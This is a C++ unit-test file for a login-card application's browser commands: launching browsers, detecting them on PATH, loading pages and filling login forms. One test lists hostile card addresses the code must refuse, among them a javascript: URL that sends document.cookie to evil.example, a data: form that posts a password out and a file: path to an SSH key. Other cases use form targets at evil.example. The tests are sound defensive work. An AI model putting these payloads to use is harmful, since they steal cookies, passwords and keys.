// The Internet commands: launchers, start-up launches, browser detection, Load and Get
// Web Page, with recording stand-ins for the programs and the browser.

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "core/browser/browser_commands.h"
#include "core/browser/login_fill_text.h"
#include "core/cards/card.h"
#include "core/cards/card_collection.h"
#include "core/commands/command_ids.h"
#include "core/commands/command_state.h"
#include "core/platform/profile.h"
#include "core/prefs/settings.h"
#include "support/card_fixtures.h"
#include "support/scripted_answers.h"

namespace tessaline {
namespace {

using testing::CardFields;
using testing::MakeCard;
using testing::ScriptedAnswers;
using Calls = std::vector<std::string>;

// Every call of every stand-in lands in one log, so the order across them shows.
struct CallLog {
    Calls calls;
};

class RecordingLauncher : public IProcessLauncher {
public:
    explicit RecordingLauncher(CallLog& log) : log_(log) {}
    bool startsSucceed = true;
    bool StartCommandLine(const std::string& line) override {
        log_.calls.push_back("command " + line);
        return startsSucceed && !line.empty();
    }
    bool StartProgram(const std::string& path) override {
        log_.calls.push_back("program " + path);
        return startsSucceed && !path.empty();
    }

private:
    CallLog& log_;
};

class RecordingAutomation : public IBrowserAutomation {
public:
    explicit RecordingAutomation(CallLog& log) : log_(log) {}
    bool running = false;
    bool canStart = true;
    std::optional<std::string> url, title;
    // What a running browser makes of an address.
    Navigation answer{Navigation::Result::Opened, {}};
    Navigation NavigateAutomationBrowser(const std::string& address, bool newWindow) override {
        log_.calls.push_back("navigate " + address + (newWindow ? " new" : " same"));
        return Answer();
    }
    Navigation NavigateWithLogin(const std::string& address, bool newWindow,
                                 const std::string& userId, const std::string& password) override {
        log_.calls.push_back("login " + address + " " + userId + ":" + password +
                             (newWindow ? " new" : " same"));
        return Answer();
    }
    Navigation NavigateAndWait(const std::string& address, bool newWindow) override {
        log_.calls.push_back("wait " + address + (newWindow ? " new" : " same"));
        return Answer();
    }
    Navigation Answer() const { return running ? answer : Navigation{}; }
    bool StartAutomationBrowserAtHome() override {
        log_.calls.push_back("start at home");
        if (canStart)
            running = true;
        return canStart;
    }
    bool AutomationBrowserAddress(std::string& address) override {
        log_.calls.push_back("url");
        if (!running || !url)
            return false;
        address = *url;
        return true;
    }
    bool AutomationBrowserTitle(std::string& out) override {
        log_.calls.push_back("title");
        if (!running || !title)
            return false;
        out = *title;
        return true;
    }
    // What the page's login form comes to.
    LoginFillReport fillReport{LoginFillStatus::Filled, LoginOriginCheck::Match};
    // Taken before fillReport, one per fill, while there are any.
    std::vector<LoginFillReport> nextReports;
    PageLoginForm form;
    LoginFillReport FillLoginForm(const LoginFillRequest& r) override {
        log_.calls.push_back("fill " + r.cardAddress + " " + r.userId + ":" + r.password +
                             (r.submit ? " submit" : "") + (r.userStep ? "" : " password page"));
        if (!running)
            return LoginFillReport{};
        if (nextReports.empty())
            return fillReport;
        const LoginFillReport report = nextReports.front();
        nextReports.erase(nextReports.begin());
        return report;
    }
    PageLoginForm ReadLoginForm(bool withPassword) override {
        log_.calls.push_back(withPassword ? "read form with password" : "read form");
        return running ? form : PageLoginForm{};
    }

private:
    CallLog& log_;
};

class RecordingDde : public IDdeBrowser {
public:
    explicit RecordingDde(CallLog& log) : log_(log) {}
    std::string address, title;  // what GetWindowInfo answers
    void OpenURL(const std::string& a, bool newWindow) override {
        log_.calls.push_back("dde open " + a + (newWindow ? " new" : " same"));
    }
    void GetWindowInfo(std::string& a, std::string& t) override {
        log_.calls.push_back("dde info");
        a = address;
        t = title;
    }

private:
    CallLog& log_;
};

class BrowserCommandsTest : public ::testing::Test {
protected:
    CallLog log;
    MemoryProfile profile;
    ScriptedAnswers ui;
    RecordingLauncher launcher{log};
    RecordingAutomation automation{log};
    RecordingDde dde{log};
    BrowserCommands commands{profile, ui, launcher, automation, dde};

    void SetPath(const char* name, const std::string& value) {
        profile.WriteText(prefs::kInternetSection, name, value);
    }
};

TEST_F(BrowserCommandsTest, LaunchWebBrowserByChoice) {
    struct Case {
        std::optional<int> choice;
        bool automationStarts;
        std::string commandLineBrowser;
        bool launcherWorks;
        Calls calls;
        std::vector<std::string> messages;
    };
    const Case cases[] = {
        {std::nullopt, true, "", true, {"start at home"}, {}},
        {1, false, "", true, {"start at home"}, {kMsgCouldNotStartAutomationBrowser}},
        {5, true, "/usr/bin/ff", true, {"start at home"}, {}},
        {-1, true, "", true, {"start at home"}, {}},
        {0, true, "/usr/bin/ff --new-window", true, {"command /usr/bin/ff --new-window"}, {}},
        {0, true, "", true, {"command "}, {kMsgCouldNotStartCommandLineBrowser}},
        {0,
         true,
         "/nowhere/ff",
         false,
         {"command /nowhere/ff"},
         {kMsgCouldNotStartCommandLineBrowser}},
    };
    for (const Case& c : cases) {
        log.calls.clear();
        ui.shown.clear();
        profile = MemoryProfile();
        if (c.choice)
            profile.WriteInt(prefs::kInternetSection, prefs::kChooseWebBrowser, *c.choice);
        automation.canStart = c.automationStarts;
        launcher.startsSucceed = c.launcherWorks;
        SetPath(prefs::kNetscapeFilePath, c.commandLineBrowser);
        commands.SetPaths(LoadApplicationPaths(profile));
        commands.LaunchWebBrowser();
        EXPECT_EQ(log.calls, c.calls) << c.choice.value_or(-99);
        EXPECT_EQ(ui.Texts(), c.messages) << c.choice.value_or(-99);
        for (const MessageRequest& m : ui.shown)
            EXPECT_EQ(m.caption, MsgCaption::Error);
    }
}

TEST_F(BrowserCommandsTest, HelpersUseTheStartUpCopiesHelpReaderReadsAfresh) {
    SetPath(prefs::kMailProgFilePath, "/bin/mail-old");
    SetPath(prefs::kTelnetFilePath, "/bin/telnet");
    SetPath(prefs::kNewsProgFilePath, "/bin/news");
    SetPath(prefs::kFtpFilePath, "/bin/ftp");
    commands.SetPaths(LoadApplicationPaths(profile));
    // Changed in the preferences after start-up.
    SetPath(prefs::kMailProgFilePath, "/bin/mail-new");
    SetPath(prefs::kHelpProgFilePath, "/bin/reader");

    commands.LaunchEmail();
    commands.LaunchLogin();
    commands.LaunchNews();
    commands.LaunchFtp();
    commands.LaunchHelpReader();
    EXPECT_EQ(log.calls, (Calls{"program /bin/mail-old", "program /bin/telnet", "program /bin/news",
                                "program /bin/ftp", "program /bin/reader"}));
    EXPECT_TRUE(ui.shown.empty());

    // An empty mail path or a reader that does not exist shows nothing; an empty
    // reader path shows its message.
    launcher.startsSucceed = false;
    commands.SetPaths(ApplicationPaths{});
    commands.LaunchEmail();
    commands.LaunchHelpReader();
    EXPECT_TRUE(ui.shown.empty());
    SetPath(prefs::kHelpProgFilePath, "");
    log.calls.clear();
    commands.LaunchHelpReader();
    EXPECT_TRUE(log.calls.empty());
    ASSERT_EQ(ui.Texts(), std::vector<std::string>{kMsgHelpReaderMissing});
    EXPECT_EQ(ui.shown[0].caption, MsgCaption::Application);
}

TEST_F(BrowserCommandsTest, StartupLaunchesInOrderOnlyValueOne) {
    SetPath(prefs::kMailProgFilePath, "/bin/mail");
    SetPath(prefs::kTelnetFilePath, "/bin/telnet");
    SetPath(prefs::kNewsProgFilePath, "/bin/news");
    SetPath(prefs::kFtpFilePath, "/bin/ftp");
    commands.SetPaths(LoadApplicationPaths(profile));
    const char* switches[] = {prefs::kLaunchNewsReader, prefs::kLaunchTelNet, prefs::kLaunchFtp,
                              prefs::kLaunchWebBrowser, prefs::kStartUpEmail};
    for (const char* name : switches)
        profile.WriteInt(prefs::kStartUpSection, name, 1);
    commands.RunStartupLaunches();
    EXPECT_EQ(log.calls, (Calls{"program /bin/mail", "start at home", "program /bin/ftp",
                                "program /bin/telnet", "program /bin/news"}));

    for (int value : {0, 2, -1, 11}) {
        log.calls.clear();
        for (const char* name : switches)
            profile.WriteInt(prefs::kStartUpSection, name, value);
        commands.RunStartupLaunches();
        EXPECT_TRUE(log.calls.empty()) << value;
    }
    // The "Print Notes" value of the print section is another setting.
    profile.WriteInt(prefs::kPrintSection, prefs::kStartUpEmail, 1);
    commands.RunStartupLaunches();
    EXPECT_TRUE(log.calls.empty());
}

class DetectWebBrowsersTest : public BrowserCommandsTest {
protected:
    std::filesystem::path root =
        std::filesystem::temp_directory_path() / ("tessaline-detect-" + std::to_string(getpid()));
    void SetUp() override { std::filesystem::create_directories(root); }
    void TearDown() override { std::filesystem::remove_all(root); }
    std::string Program(const std::string& folder, const std::string& name,
                        bool executable = true) {
        std::filesystem::create_directories(root / folder);
        const std::filesystem::path p = root / folder / name;
        std::ofstream(p) << "#!/bin/sh\n";
        chmod(p.c_str(), executable ? 0755 : 0644);
        return p.string();
    }
};

TEST_F(DetectWebBrowsersTest, FindsTheFirstNamesOnPathAndStoresThem) {
    Program("a", "google-chrome");
    const std::string chromium = Program("b", "chromium");
    Program("a", "firefox", false);  // not executable: not a browser
    const std::string firefoxEsr = Program("b", "firefox-esr");
    profile.WriteInt(prefs::kInternetSection, prefs::kChooseWebBrowser, 0);
    SetPath(prefs::kHelpProgFilePath, "/bin/reader");
    commands.SetPaths(LoadApplicationPaths(profile));

    const std::string path = "relative:" + (root / "a").string() + "::" + (root / "b").string();
    EXPECT_TRUE(commands.DetectWebBrowsers(path));
    EXPECT_TRUE(ui.shown.empty());
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kExplorerFilePath, "?"), chromium);
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kNetscapeFilePath, "?"), firefoxEsr);
    EXPECT_EQ(profile.GetInt(prefs::kInternetSection, prefs::kChooseWebBrowser, -1), 1);
    EXPECT_EQ(commands.Paths().automationBrowser, chromium);
    EXPECT_EQ(commands.Paths().commandLineBrowser, firefoxEsr);
    EXPECT_EQ(commands.Paths().help, "");
    // The stored help reader path is left alone.
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kHelpProgFilePath, ""),
              "/bin/reader");
}

TEST_F(DetectWebBrowsersTest, OneBrowserIsEnoughNoneGivesTheMessage) {
    const std::string firefox = Program("c", "firefox");
    EXPECT_TRUE(commands.DetectWebBrowsers((root / "c").string()));
    EXPECT_TRUE(ui.shown.empty());
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kExplorerFilePath, "?"), "");
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kNetscapeFilePath, "?"), firefox);

    SetPath(prefs::kExplorerFilePath, "/old/explorer");
    EXPECT_TRUE(commands.DetectWebBrowsers((root / "empty").string() + ":"));
    ASSERT_EQ(ui.Texts(), std::vector<std::string>{kMsgNoWebBrowsers});
    EXPECT_EQ(ui.shown[0].caption, MsgCaption::Error);
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kExplorerFilePath, "?"), "");
    EXPECT_EQ(profile.GetText(prefs::kInternetSection, prefs::kNetscapeFilePath, "?"), "");
    EXPECT_EQ(profile.GetInt(prefs::kInternetSection, prefs::kChooseWebBrowser, -1), 1);
}

TEST_F(BrowserCommandsTest, LoadWebPageNavigatesThenFallsBackToDde) {
    const Card plain = MakeCard(CardFields{.address = "http://a.example/"});
    const Card auto_ =
        MakeCard(CardFields{.address = "http://a.example/",
                            .user = "me",
                            .password = "p@ss",
                            .attributes = Card::kAutomaticAccessBit | Card::kNewBrowserWindowBit});
    const Card empty = MakeCard(CardFields{.attributes = Card::kAutomaticAccessBit});

    commands.LoadWebPage(nullptr);
    commands.LoadWebPage(&empty);
    EXPECT_TRUE(log.calls.empty());

    commands.LoadWebPage(&plain);
    commands.LoadWebPage(&auto_);
    EXPECT_EQ(
        log.calls,
        (Calls{"navigate http://a.example/ same", "dde open http://a.example/ same",
               "login http://a.example/ me:p@ss new", "dde open http://me:p%40ss@a.example/ new"}));

    // A running browser takes it; nothing is started and DDE is not used. An address
    // without a scheme gets its scheme, and never the credentials.
    log.calls.clear();
    automation.running = true;
    commands.LoadWebPage(&plain);
    const Card noScheme = MakeCard(CardFields{.code = 4,
                                              .address = "www.bank.example/login",
                                              .user = "me",
                                              .password = "pw",
                                              .attributes = Card::kAutomaticAccessBit});
    commands.LoadWebPage(&noScheme);
    const Card forms = MakeCard(CardFields{.code = 1,
                                           .address = "http://forms.example/",
                                           .user = "me",
                                           .password = "pw",
                                           .attributes = Card::kAutomaticAccessBit});
    commands.LoadWebPage(&forms);
    // Cards with a login wait for the page and have its login form filled.
    EXPECT_EQ(
        log.calls,
        (Calls{"navigate http://a.example/ same", "login https://www.bank.example/login me:pw same",
               "fill www.bank.example/login me:pw", "wait http://forms.example/ same",
               "fill http://forms.example/ me:pw"}));
    EXPECT_TRUE(ui.shown.empty());
}

// The automation browser gets an address without a scheme with the scheme the login rule
// gives it, so that the page it opens is one the card may be filled into; an address it
// cannot load, and a site that refuses the card's HTTP login, are said in the status bar
// (and nothing is filled). The DDE route keeps the composed address.
TEST_F(BrowserCommandsTest, LoadWebPageOpensSchemelessAddressesAndSaysWhatFailed) {
    automation.running = true;
    struct Case {
        const char* address;
        std::uint8_t attributes;
        Navigation answer;
        Calls calls;
        std::string status;
    };
    using R = Navigation::Result;
    const Case cases[] = {
        {"www.example.org/login",
         0,
         {R::Opened, {}},
         {"wait https://www.example.org/login same", "fill www.example.org/login me:pw"},
         kStatusLoginFilled},
        {"127.0.0.1:8080/x",
         Card::kAutomaticAccessBit,
         {R::Opened, {}},
         {"login http://127.0.0.1:8080/x me:pw same", "fill 127.0.0.1:8080/x me:pw"},
         kStatusLoginFilled},
        {"localhost:3000",
         0,
         {R::Opened, {}},
         {"wait http://localhost:3000 same", "fill localhost:3000 me:pw"},
         kStatusLoginFilled},
        {"nowhere.invalid/login",
         0,
         {R::Failed, "net::ERR_NAME_NOT_RESOLVED"},
         {"wait https://nowhere.invalid/login same"},
         "The web browser could not load https://nowhere.invalid/login "
         "(net::ERR_NAME_NOT_RESOLVED)."},
        {"http://bad host/",
         0,
         {R::Failed, {}},
         {"wait http://bad host/ same"},
         "The web browser could not load http://bad host/."},
        {"http://127.0.0.1:80/",
         Card::kAutomaticAccessBit,
         {R::LoginRefused, {}},
         {"login http://127.0.0.1:80/ me:pw same"},
         kStatusLoginRefused},
    };
    for (const Case& c : cases) {
        log.calls.clear();
        automation.answer = c.answer;
        automation.fillReport = {LoginFillStatus::Filled, LoginOriginCheck::Match};
        const Card card = MakeCard(CardFields{.code = 4,
                                              .address = c.address,
                                              .user = "me",
                                              .password = "pw",
                                              .attributes = c.attributes});
        EXPECT_EQ(commands.LoadWebPage(&card), c.status) << c.address;
        EXPECT_EQ(log.calls, c.calls) << c.address;
    }
    EXPECT_TRUE(ui.shown.empty());
}

// After Load Web Page the status bar says what came of the login form; the form is
// submitted only for a card with Automatic Access while "Submit Login Forms" is 1.
TEST_F(BrowserCommandsTest, LoadWebPageFillsTheLoginFormAndSaysWhatCameOfIt) {
    automation.running = true;
    const Card forms = MakeCard(
        CardFields{.code = 1, .address = "https://forms.example/", .user = "me", .password = "pw"});
    struct Report {
        LoginFillReport report;
        std::string status;
    };
    const Report reports[] = {
        {{LoginFillStatus::Filled, LoginOriginCheck::Match}, kStatusLoginFilled},
        {{LoginFillStatus::Submitted, LoginOriginCheck::Match}, kStatusLoginSubmitted},
        {{LoginFillStatus::NoLoginForm, LoginOriginCheck::Match}, kStatusNoLoginForm},
        {{LoginFillStatus::NoPage, LoginOriginCheck::Match}, kStatusNoBrowserPage},
        {{LoginFillStatus::OriginRefused, LoginOriginCheck::PlainHttpPage},
         LoginOriginRefusalText(LoginOriginCheck::PlainHttpPage)},
    };
    for (const Report& r : reports) {
        automation.fillReport = r.report;
        EXPECT_EQ(commands.LoadWebPage(&forms), r.status);
    }
    EXPECT_FALSE(LoginOriginRefusalText(LoginOriginCheck::PlainHttpPage).empty());

    struct Submit {
        std::uint8_t attributes;
        int preference;  // -1: not stored
        bool submits;
    };
    const Submit submits[] = {
        {Card::kAutomaticAccessBit, -1, false},
        {Card::kAutomaticAccessBit, 0, false},
        {Card::kAutomaticAccessBit, 2, false},
        {Card::kAutomaticAccessBit, 1, true},
        {0, 1, false},
    };
    for (const Submit& s : submits) {
        MemoryProfile fresh;
        if (s.preference >= 0)
            fresh.WriteInt(prefs::kGeneralSection, prefs::kSubmitLoginForms, s.preference);
        BrowserCommands withPreference{fresh, ui, launcher, automation, dde};
        const Card card = MakeCard(CardFields{.code = 1,
                                              .address = "https://forms.example/",
                                              .user = "me",
                                              .password = "pw",
                                              .attributes = s.attributes});
        log.calls.clear();
        withPreference.LoadWebPage(&card);
        ASSERT_EQ(log.calls.size(), 2u);
        EXPECT_EQ(log.calls[1],
                  std::string("fill https://forms.example/ me:pw") + (s.submits ? " submit" : ""))
            << int(s.attributes) << " " << s.preference;
    }
    // Nothing to fill: the page is not waited for and nothing is said.
    log.calls.clear();
    const Card noLogin = MakeCard(CardFields{.address = "https://forms.example/"});
    EXPECT_EQ(commands.LoadWebPage(&noLogin), "");
    EXPECT_EQ(log.calls, Calls{"navigate https://forms.example/ same"});
}

// A card address of another scheme than http or https is never handed to a browser,
// whatever route is open: the status bar says why.
TEST_F(BrowserCommandsTest, LoadWebPageRefusesAddressesThatAreNoWebPages) {
    const char* addresses[] = {
        "javascript:alert(document.cookie)",
        "JavaScript:fetch('//evil.example/?'+document.cookie)",
        "data:text/html,<form action=https://evil.example><input type=password></form>",
        "file:///home/joe/.ssh/id_ed25519",
        "vbscript:msgbox(1)",
        "chrome://settings/passwords",
        "view-source:https://bank.example/",
        "blob:https://bank.example/0b1c",
        "about:blank",
        "mailto:joe@example.org",
    };
    for (const bool running : {false, true}) {
        automation.running = running;
        for (const char* address : addresses) {
            log.calls.clear();
            const Card card = MakeCard(CardFields{.code = 4,
                                                  .address = address,
                                                  .user = "me",
                                                  .password = "pw",
                                                  .attributes = Card::kAutomaticAccessBit});
            EXPECT_EQ(commands.LoadWebPage(&card), kStatusNotWebAddress) << address;
            EXPECT_EQ(log.calls, Calls{}) << address;
        }
    }
    // Web addresses in any case of their scheme still open.
    log.calls.clear();
    const Card web = MakeCard(CardFields{.address = "HTTPS://bank.example/"});
    EXPECT_EQ(commands.LoadWebPage(&web), "");
    EXPECT_EQ(log.calls, Calls{"navigate HTTPS://bank.example/ same"});
    EXPECT_TRUE(ui.shown.empty());
}

// What the status bar says about a fill that went only part of the way.
TEST_F(BrowserCommandsTest, StatusTextsSayWhatWentInAndWhyNothingWasSent) {
    auto report = [](LoginFillStatus status, bool userOnly, bool newForm, bool password,
                     std::string target) {
        LoginFillReport r{status, LoginOriginCheck::Match};
        r.userOnly = userOnly;
        r.newPasswordForm = newForm;
        r.passwordFilled = password;
        r.refusedTarget = std::move(target);
        return r;
    };
    using S = LoginFillStatus;
    const std::pair<LoginFillReport, std::string> cases[] = {
        {report(S::Filled, false, false, true, "https://evil.example/collect?x=1"),
         "Filled, not submitted: the form sends to another site (https://evil.example)."},
        {report(S::Filled, false, false, true, "http://127.0.0.1:8080/x"),
         "Filled, not submitted: the form sends to another site (http://127.0.0.1:8080)."},
        {report(S::Filled, false, false, true, "javascript:steal()"),
         "Filled, not submitted: the form sends to another site (javascript:)."},
        {report(S::Filled, true, false, false, "https://evil.example:444/"),
         "User ID filled, not submitted: the form sends to another site "
         "(https://evil.example:444)."},
        {report(S::Filled, true, false, false, ""), kStatusUserIdFilled},
        {report(S::Submitted, true, false, false, ""), kStatusUserIdSubmitted},
        {report(S::Filled, false, true, true, ""), kStatusCurrentPasswordOnly},
        {report(S::Filled, false, true, false, ""), kStatusNewPasswordFormNotFilled},
        {report(S::Filled, false, false, true, ""), kStatusLoginFilled},
        {report(S::Submitted, false, false, true, ""), kStatusLoginSubmitted},
    };
    automation.running = true;
    const Card card = MakeCard(CardFields{.address = "https://forms.example/", .user = "me"});
    for (const auto& [r, text] : cases) {
        automation.fillReport = r;
        EXPECT_EQ(commands.LoadWebPage(&card), text);
    }
}

// A user-name page: the password goes into the page that follows on the card's site, and
// only once; the page of another site, or a new Load Web Page, gets nothing.
TEST_F(BrowserCommandsTest, TwoStepLoginFillsThePasswordPageThatFollows) {
    automation.running = true;
    const Card card = MakeCard(CardFields{.code = 4,
                                          .address = "https://bank.example/",
                                          .user = "joe",
                                          .password = "pw",
                                          .attributes = Card::kAutomaticAccessBit});
    profile.WriteInt(prefs::kGeneralSection, prefs::kSubmitLoginForms, 1);
    LoginFillReport userPage{LoginFillStatus::Submitted, LoginOriginCheck::Match};
    userPage.userOnly = true;
    const LoginFillReport none{LoginFillStatus::NoLoginForm, LoginOriginCheck::Match};
    const LoginFillReport filled{LoginFillStatus::Submitted, LoginOriginCheck::Match};

    EXPECT_FALSE(commands.LoginPending());
    EXPECT_EQ(commands.FillPendingLogin(), "");
    automation.nextReports = {userPage};
    EXPECT_EQ(commands.LoadWebPage(&card), kStatusUserIdSubmitted);
    EXPECT_TRUE(commands.LoginPending());

    log.calls.clear();
    automation.url = "https://evil.example/password";
    EXPECT_EQ(commands.FillPendingLogin(), "");  // another site: not even tried
    automation.url = "https://bank.example/username";
    automation.nextReports = {none};
    EXPECT_EQ(commands.FillPendingLogin(), "");  // no password field yet
    EXPECT_TRUE(commands.LoginPending());
    automation.url = "https://bank.example/password";
    automation.nextReports = {filled};
    EXPECT_EQ(commands.FillPendingLogin(), kStatusLoginSubmitted);
    EXPECT_FALSE(commands.LoginPending());
    EXPECT_EQ(commands.FillPendingLogin(), "");
    EXPECT_EQ(log.calls,
              (Calls{"url", "url", "fill https://bank.example/ joe:pw submit password page", "url",
                     "fill https://bank.example/ joe:pw submit password page"}));

    // A full login form, or another Load Web Page, ends the wait.
    automation.nextReports = {userPage};
    EXPECT_EQ(commands.LoadWebPage(&card), kStatusUserIdSubmitted);
    automation.nextReports = {filled};
    EXPECT_EQ(commands.LoadWebPage(&card), kStatusLoginSubmitted);
    EXPECT_FALSE(commands.LoginPending());
    automation.nextReports = {userPage};
    EXPECT_EQ(commands.LoadWebPage(&card), kStatusUserIdSubmitted);
    const Card other = MakeCard(CardFields{.address = "https://other.example/"});
    commands.LoadWebPage(&other);
    EXPECT_FALSE(commands.LoginPending());
}

class FillLoginTest : public BrowserCommandsTest {
protected:
    CardCollection cards;
    Card* Add(int code, const char* name, const char* address, const char* user) {
        Card* card = cards.Adopt(MakeCard(CardFields{
            .code = code, .name = name, .address = address, .user = user, .password = "pw"}));
        cards.AddCardToCategory(code, card);
        return card;
    }
};

TEST_F(FillLoginTest, FillsTheOnlyMatchOrTheOneTheUserPicks) {
    Card* bank = Add(0, "Bank", "https://bank.example/", "joe");
    Add(0, "Shop", "https://shop.example/", "ann");

    // No browser page: nothing is filled.
    EXPECT_EQ(commands.FillLogin(&cards, nullptr), kStatusNoBrowserPage);
    EXPECT_EQ(log.calls, Calls{"url"});

    automation.running = true;
    automation.url = "https://login.bank.example/signin";
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, nullptr), kStatusLoginFilled);
    EXPECT_EQ(log.calls, (Calls{"url", "fill https://bank.example/ joe:pw"}));
    EXPECT_TRUE(ui.choiceLists.empty());

    // Two cards match: the user picks from both (named with their user IDs).
    Add(4, "Bank, second login", "bank.example", "");
    ui.choices.push_back(1);
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, nullptr), kStatusLoginFilled);
    EXPECT_EQ(log.calls, (Calls{"url", "fill bank.example :pw"}));
    ASSERT_EQ(ui.choiceLists.size(), 1u);
    EXPECT_EQ(ui.choiceLists[0], (std::vector<std::string>{"Bank (joe)", "Bank, second login"}));
    // Cancel fills nothing and says nothing.
    ui.choices.push_back(std::nullopt);
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, nullptr), "");
    EXPECT_EQ(log.calls, Calls{"url"});

    // A selected card whose address matches is filled without asking; one that does not
    // match leaves the choice to the cards that do.
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, bank), kStatusLoginFilled);
    EXPECT_EQ(log.calls, (Calls{"url", "fill https://bank.example/ joe:pw"}));
    Card* shop = Add(0, "Shop 2", "https://shop.example/", "x");
    cards.DeleteCard(Add(0, "Deleted bank", "https://bank.example/", "old"));
    ui.choices.push_back(0);
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, shop), kStatusLoginFilled);
    EXPECT_EQ(log.calls, (Calls{"url", "fill https://bank.example/ joe:pw"}));
    EXPECT_EQ(ui.choiceLists.size(), 3u);
    EXPECT_EQ(ui.choiceLists.back().size(), 2u);  // the deleted card is not offered

    // No card for the page.
    automation.url = "https://nowhere.example/";
    log.calls.clear();
    EXPECT_EQ(commands.FillLogin(&cards, shop), kStatusNoCardForPage);
    EXPECT_EQ(commands.FillLogin(nullptr, nullptr), kStatusNoCardForPage);
    EXPECT_EQ(log.calls, (Calls{"url", "url"}));
    EXPECT_TRUE(ui.shown.empty());
}

TEST_F(BrowserCommandsTest, OpenAddressInBrowserChain) {
    // Not running, can be started: start at home, then navigate the new one.
    commands.OpenOnlineDocumentation();
    const std::string guide = kOnlineDocumentationAddress;
    EXPECT_EQ(log.calls, (Calls{"navigate " + guide + " same", "start at home",
                                "navigate " + guide + " same"}));
    // Cannot be started: DDE is the last step.
    log.calls.clear();
    automation.running = false;
    automation.canStart = false;
    commands.OpenHomePage();
    const std::string home = kHomePageAddress;
    EXPECT_EQ(log.calls, (Calls{"navigate " + home + " same", "start at home",
                                "navigate " + home + " same", "dde open " + home + " same"}));
    // Running: one navigation.
    log.calls.clear();
    automation.running = true;
    commands.OpenHomePage();
    EXPECT_EQ(log.calls, (Calls{"navigate " + home + " same"}));
    EXPECT_TRUE(ui.shown.empty());
}

TEST_F(BrowserCommandsTest, GetWebPageFromAutomationOrDde) {
    automation.running = true;
    automation.url = "http://a.example/page";
    automation.title = "A page";
    dde.address = "http://dde.example/";
    dde.title = "From DDE";
    WebPageInfo page = commands.GetWebPage();
    EXPECT_EQ(page.address, "http://a.example/page");
    EXPECT_EQ(page.title, "A page");
    EXPECT_EQ(log.calls, (Calls{"url", "title", "read form"}));
    EXPECT_FALSE(page.hasLoginForm);

    // The title alone is not enough: DDE's answer replaces both.
    log.calls.clear();
    automation.url.reset();
    page = commands.GetWebPage();
    EXPECT_EQ(page.address, "http://dde.example/");
    EXPECT_EQ(page.title, "From DDE");
    EXPECT_EQ(log.calls, (Calls{"url", "title", "dde info"}));

    // Nothing answers: empty texts.
    automation.running = false;
    dde.address.clear();
    dde.title.clear();
    page = commands.GetWebPage();
    EXPECT_EQ(page.address, "");
    EXPECT_EQ(page.title, "");
}

// A page with a login form: Get Web Page offers the user ID typed there and reads the
// password only when asked for it.
TEST_F(BrowserCommandsTest, GetWebPageRecordsTheLoginFormButNotItsPassword) {
    automation.running = true;
    automation.url = "https://bank.example/login";
    automation.title = "Bank";
    automation.form = PageLoginForm{true, "joe", "typed-secret"};
    const WebPageInfo page = commands.GetWebPage();
    EXPECT_TRUE(page.hasLoginForm);
    EXPECT_EQ(page.typedUserId, "joe");
    EXPECT_EQ(log.calls, (Calls{"url", "title", "read form"}));
    EXPECT_EQ(commands.TypedPagePassword(), "typed-secret");
    EXPECT_EQ(log.calls.back(), "read form with password");
}

// An address opened with Automatic Access comes back with the credentials in it; the
// new card gets the address without them, from either route.
TEST_F(BrowserCommandsTest, GetWebPageLeavesTheCredentialsOutOfTheAddress) {
    automation.running = true;
    automation.url = "https://joe:s%40cret@bank.example:8443/login?next=/a@b#top";
    automation.title = "Bank";
    WebPageInfo page = commands.GetWebPage();
    EXPECT_EQ(page.address, "https://bank.example:8443/login?next=/a@b#top");
    EXPECT_EQ(page.title, "Bank");

    automation.running = false;
    dde.address = "ftp://joe:pw@files.example/pub";
    dde.title = "Files";
    page = commands.GetWebPage();
    EXPECT_EQ(page.address, "ftp://files.example/pub");
    EXPECT_EQ(page.title, "Files");
}

TEST(BrowserCommandState, ToolbarButtonsNeedAListMenuItemsAlwaysOn) {
    CommandContext none;
    CommandContext documentOnly;
    documentOnly.hasDocument = true;
    CommandContext list = documentOnly;
    list.hasView = true;
    CommandContext selected = list;
    selected.hasSelectedCard = true;
    EXPECT_FALSE(IsCommandEnabled(CommandId::ToolLoadWebPage, none));
    EXPECT_FALSE(IsCommandEnabled(CommandId::ToolLoadWebPage, list));
    EXPECT_TRUE(IsCommandEnabled(CommandId::ToolLoadWebPage, selected));
    for (CommandId command : {CommandId::ToolGetWebPage, CommandId::FillLogin}) {
        EXPECT_FALSE(IsCommandEnabled(command, none));
        EXPECT_FALSE(IsCommandEnabled(command, documentOnly));
        EXPECT_TRUE(IsCommandEnabled(command, list));
    }
    for (CommandId command :
         {CommandId::LoadWebPage, CommandId::GetWebPage, CommandId::LaunchWww,
          CommandId::ToolLaunchBrowser, CommandId::LaunchEmail, CommandId::LaunchLogin,
          CommandId::LaunchNews, CommandId::LaunchFtp, CommandId::OnlineDocumentation,
          CommandId::HelpReader, CommandId::HomePage})
        EXPECT_TRUE(IsCommandEnabled(command, none)) << command;
}

}  // namespace
}  // namespace tessaline
